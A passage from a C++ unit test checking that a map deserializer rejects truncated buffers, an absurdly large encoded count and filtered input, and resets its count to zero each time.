    EXPECT_TRUE(map.Load(bytes(whole), any));
    EXPECT_EQ(map.GetCount(), 2);
    for (size_t cut = 0; cut < whole.size(); ++cut) {
        EXPECT_FALSE(map.Load(bytes(whole.substr(0, cut)), any)) << cut;
        EXPECT_EQ(map.GetCount(), 0);
    }
    EXPECT_FALSE(map.Load(bytes(Bytes({0xFF, 0xFF, 0xFF, 0xFF, 0xFF, 0x7F})), any));  // a count of billions
    EXPECT_FALSE(map.Load(bytes(whole), accept));
    EXPECT_EQ(map.GetCount(), 0);
}

}  // namespace
}  // namespace kestrova::test
